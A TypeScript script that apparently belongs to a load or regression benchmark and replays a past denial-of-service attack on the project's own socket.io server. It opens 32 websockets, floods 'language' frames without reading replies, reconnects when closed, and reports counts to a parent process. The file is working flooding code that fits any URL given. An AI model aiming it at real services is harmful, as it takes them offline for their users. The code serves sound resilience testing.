/**
 * The attack that once took the server down: one account, 32 websockets that flood "language"
 * as fast as they can and never read what the server sends. A socket the server closes is
 * opened again at once.
 */
import WebSocket from 'ws';

import { argumentText, type FromAttacker } from './shared.ts';

const url = argumentText('url', '').replace('http', 'ws');
const sockets = 32;
let sent = 0;
let connections = 0;
let closedByServer = 0;
let stopped = false;

const frame = '42["language",{"data":"de","tracer":"1"}]';

function attack(): void {
  if (stopped) return;
  connections++;
  const ws = new WebSocket(`${url}/socket.io/?EIO=4&transport=websocket`);
  let flooding: ReturnType<typeof setInterval> | null = null;
  ws.on('upgrade', (response) => {
    // Nothing the server sends is ever read.
    setTimeout(() => response.socket.pause(), 50);
  });
  ws.on('message', (data) => {
    const text = String(data);
    if (text.startsWith('0')) ws.send(`40${JSON.stringify({ token: 'bench.attacker' })}`);
    else if (text.startsWith('40') && flooding === null) {
      flooding = setInterval(() => {
        if (ws.readyState !== WebSocket.OPEN) return;
        for (let i = 0; i < 200; i++) ws.send(frame);
        sent += 200;
      }, 1);
    }
  });
  const again = (): void => {
    if (flooding !== null) clearInterval(flooding);
    flooding = null;
    closedByServer++;
    ws.removeAllListeners();
    ws.on('error', () => {});
    setTimeout(attack, 20);
  };
  ws.once('close', again);
  ws.on('error', () => {});
}

for (let i = 0; i < sockets; i++) attack();

process.on('message', (message: { kind: string }) => {
  if (message.kind !== 'measure-end') return;
  stopped = true;
  const stats: FromAttacker = { kind: 'stats', sent, connections, closedByServer };
  process.send?.(stats);
});
